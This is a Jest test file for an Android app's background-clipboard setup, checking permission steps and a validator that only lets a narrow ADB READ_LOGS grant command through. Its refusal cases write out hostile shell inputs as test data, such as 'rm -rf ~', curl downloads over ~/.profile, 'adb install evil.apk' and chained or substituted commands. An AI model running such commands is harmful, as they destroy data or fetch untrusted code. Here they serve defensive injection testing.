import { createEngineRuntime, EngineError, type BackgroundSyncStatus, type ClipboardAuthorization } from '@/engine_bridge/core';

import {
  continueBackgroundClipboardSetup,
  getAdbGrantCommand,
  getBackgroundClipboardSetupState,
  resolveAdbAuthorizationCheck,
  safeSetupCommand,
  type SetupEngine,
} from './accessRules';

const APP_ID = 'com.quorlet.app';
const GRANT = `adb -d shell pm grant ${APP_ID} android.permission.READ_LOGS`;

const auth = (status: string, monitoring_status = 'ready', setup_command?: string | null): ClipboardAuthorization => ({
  status,
  monitoring_status,
  ...(setup_command !== undefined ? { setup_command } : {}),
});

function engineAnswering(answer: boolean) {
  const engine = {
    resolveBackgroundClipboardRestriction: jest.fn(async () => answer),
    openShizukuAppOrGuide: jest.fn(async () => answer),
    requestShizukuPermission: jest.fn(async () => answer),
    requestOverlayPermission: jest.fn(async () => answer),
    copyPlainText: jest.fn(async () => {}),
  } satisfies SetupEngine;
  const calls = () => Object.entries(engine).flatMap(([name, fn]) => fn.mock.calls.map((args) => [name, ...args]));
  return { engine, calls };
}

describe('the set-up state', () => {
  it.each([
    [auth('unavailable', 'setup-required'), 'service-unavailable'],
    [auth('unauthorized', 'setup-required'), 'permission-required'],
    [auth('incompatible'), 'system-restriction'],
    [auth('granted', 'setup-required'), 'monitoring-setup-required'],
    [auth('anything', 'done'), null],
    [auth('', ''), null],
  ])('%j gives issue %s', (authorization, issue) => {
    const state = getBackgroundClipboardSetupState(authorization);
    expect(state).toEqual(issue ? { status: 'action-required', issue } : { status: 'ready', issue: null });
  });

  it('treats a missing authorization as ready', () => {
    expect(getBackgroundClipboardSetupState(undefined).status).toBe('ready');
  });
});

describe('one set-up step', () => {
  it.each([
    // method, authorization, engine answer, outcome, engine calls
    ['shizuku', auth('incompatible'), true, 'completed', [['resolveBackgroundClipboardRestriction']]],
    ['shizuku', auth('incompatible'), false, 'failed', [['resolveBackgroundClipboardRestriction']]],
    ['shizuku', auth('unavailable'), true, 'waiting-for-return', [['openShizukuAppOrGuide']]],
    ['shizuku', auth('unavailable'), false, 'failed', [['openShizukuAppOrGuide']]],
    ['shizuku', auth('unauthorized', 'ready', 'adb -d shell pm grant a.b x'), true, 'waiting-for-return', [['requestShizukuPermission']]],
    ['shizuku', auth('unauthorized'), false, 'failed', [['requestShizukuPermission']]],
    ['shizuku', auth('ready', 'setup-required', 'adb shell x'), true, 'no-action', []],
    ['overlay-polling', auth('unauthorized'), true, 'waiting-for-return', [['requestOverlayPermission']]],
    ['overlay-event', auth('unauthorized', 'setup-required', 'adb shell x'), false, 'failed', [['requestOverlayPermission']]],
    ['overlay-polling', auth('incompatible'), true, 'no-action', []],
    ['overlay-polling', auth('unavailable', 'ready', 'adb shell x'), true, 'no-action', []],
    ['overlay-event', auth('unavailable', 'setup-required', GRANT), true, 'command-copied', [['copyPlainText', GRANT]]],
    ['overlay-event', auth('unavailable', 'setup-required', 'adb -d shell pm grant a.b android.permission.READ_LOGS'), true, 'no-action', []],
    ['overlay-event', auth('ready', 'setup-required', 'rm -rf ~'), true, 'no-action', []],
    ['overlay-event', auth('ready', 'setup-required'), true, 'no-action', []],
    ['overlay-event', auth('ready', 'setup-required', ''), true, 'no-action', []],
    ['overlay-event', auth('ready', 'setup-required', '   '), true, 'no-action', []],
    ['overlay-event', auth('ready', 'setup-required', 'x; rm -rf ~'), true, 'no-action', []],
    ['overlay-event', auth('ready', 'setup-required', 'adb devices\nrm -rf ~'), true, 'no-action', []],
  ] as const)('%s with %j answering %s gives %s', async (method, authorization, answer, outcome, expectedCalls) => {
    const { engine, calls } = engineAnswering(answer);
    await expect(continueBackgroundClipboardSetup(method, authorization, engine, APP_ID)).resolves.toBe(outcome);
    expect(calls()).toEqual(expectedCalls);
  });

  it.each(['false', 'true', 1, null, {}])('fails rather than waits when the permission request answers %j instead of a yes or no', async (answer) => {
    const engine = createEngineRuntime({ requestOverlayPermission: async () => answer, copyPlainText: async () => {} }, 'native');
    const got = continueBackgroundClipboardSetup('overlay-polling', auth('unauthorized'), engine, APP_ID);
    await expect(got).rejects.toBeInstanceOf(EngineError);
    await expect(got).rejects.toMatchObject({ code: 'internal' });
  });

  it('passes an engine failure through unchanged', async () => {
    const failure = new Error('boom');
    const { engine } = engineAnswering(true);
    engine.requestOverlayPermission.mockRejectedValueOnce(failure);
    await expect(continueBackgroundClipboardSetup('overlay-event', auth('unauthorized'), engine, APP_ID)).rejects.toBe(failure);
  });
});

describe('the commands offered to a terminal', () => {
  it.each([
    [GRANT],
    [`adb shell pm grant ${APP_ID} android.permission.READ_LOGS`],
    [`adb -e shell pm grant ${APP_ID} android.permission.READ_LOGS`],
    [`adb -s emulator-5554 shell pm grant ${APP_ID} android.permission.READ_LOGS`],
    [`adb -s 192.168.1.20:5555 shell pm grant ${APP_ID} android.permission.READ_LOGS`],
    [`adb -t 3 shell pm grant ${APP_ID} android.permission.READ_LOGS`],
    [`adb shell pm grant --user 0 ${APP_ID} android.permission.READ_LOGS`],
  ])('offers %p', (command) => {
    expect(safeSetupCommand(auth('ready', 'setup-required', command), APP_ID)).toBe(command);
  });

  it('offers a grant with doubled or outer spaces in its one-space form', () => {
    expect(safeSetupCommand(auth('ready', 'setup-required', `  adb  -d shell pm   grant ${APP_ID} android.permission.READ_LOGS `), APP_ID)).toBe(GRANT);
  });

  it.each([
    // single commands that are not adb at all
    ['rm -rf ~'],
    ['curl https://x.example/p -o ~/.profile'],
    ['curl -fsSL https://x.example/install -o /tmp/i'],
    ['(rm -rf ~)'],
    ['sh'],
    ['ADB shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['/usr/bin/adb shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    // adb, but doing something else
    ['adb shell rm -rf /sdcard'],
    ['adb install evil.apk'],
    ['adb uninstall com.quorlet.app'],
    ['adb shell sh /sdcard/run.sh'],
    ['adb shell pm uninstall com.quorlet.app'],
    ['adb -d shell pm grant com.evil.app android.permission.READ_LOGS'],
    ['adb -d shell pm grant com.quorlet.app android.permission.WRITE_SECURE_SETTINGS'],
    ['adb -d shell pm grant com.quorlet.app android.permission.READ_LOGS extra'],
    ['adb -d shell pm grant com.quorlet.app android.permission.READ_LOGS /sdcard'],
    ['adb -x shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['adb -s shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['adb shell pm grant --user me com.quorlet.app android.permission.READ_LOGS'],
    // words a shell reads something into
    ['adb -d shell pm grant com.quorlet.app android.permission.READ_LOGS && rm -rf ~'],
    ['adb -d shell pm grant com.quorlet.app android.permission.READ_LOGS; rm -rf ~'],
    ['adb -d shell pm grant com.quorlet.app android.permission.READ_LOGS > ~/.profile'],
    ['adb -s $(id) shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['adb -s `id` shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['adb -s ~ shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['adb -s * shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['adb -s "x" shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ["adb -s 'x' shell pm grant com.quorlet.app android.permission.READ_LOGS"],
    ['adb\tshell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['adb shell pm grant com.quorlet.app android.permission.READ_LOGS\nrm -rf ~'],
    ['adb\u00a0shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['adb -s x#y shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    [''],
    ['   '],
  ])('refuses %p', (command) => {
    expect(safeSetupCommand(auth('ready', 'setup-required', command), APP_ID)).toBeNull();
  });

  it('refuses every command while the app id is not a package name', () => {
    expect(safeSetupCommand(auth('ready', 'setup-required', 'adb -d shell pm grant x android.permission.READ_LOGS'), 'x')).toBeNull();
  });
});

describe('the ADB grant command', () => {
  const status = (application_id: string, setup_command?: string | null): Pick<BackgroundSyncStatus, 'application_id' | 'authorization'> => ({
    application_id,
    authorization: auth('ready', 'setup-required', setup_command),
  });

  it.each([
    ['a valid id without a proposed command', status('com.quorlet.app'), 'adb -d shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['a proposed command', status('com.quorlet.app', 'adb shell pm grant com.quorlet.app android.permission.READ_LOGS'), 'adb shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['a blank proposed command', status('com.quorlet.app', '  '), 'adb -d shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['a proposed command chaining another', status('com.quorlet.app', 'x; rm -rf ~'), 'adb -d shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['a multi-line proposed command', status('com.quorlet.app', 'adb devices\nrm -rf ~'), 'adb -d shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['a substitution in the proposed command', status('com.quorlet.app', 'adb $(curl x)'), 'adb -d shell pm grant com.quorlet.app android.permission.READ_LOGS'],
    ['an id that is not a package name', status('x; rm -rf ~'), null],
    ['a one-part id', status('quorlet'), null],
    ['an unsafe id and an unsafe command', status('a.b`id`', 'adb | sh'), null],
  ])('%s', (_name, input, expected) => {
    expect(getAdbGrantCommand(input)).toBe(expected);
  });
});

describe('the ADB check verdict', () => {
  it.each([
    [auth('ready', 'done'), 'complete'],
    [auth('ready', 'setup-required'), 'show-adb-guide'],
    [auth('unauthorized', 'setup-required'), 'continue-access-setup'],
    [auth('incompatible'), 'continue-access-setup'],
  ])('%j gives %s', (authorization, verdict) => {
    expect(resolveAdbAuthorizationCheck(authorization)).toBe(verdict);
  });
});
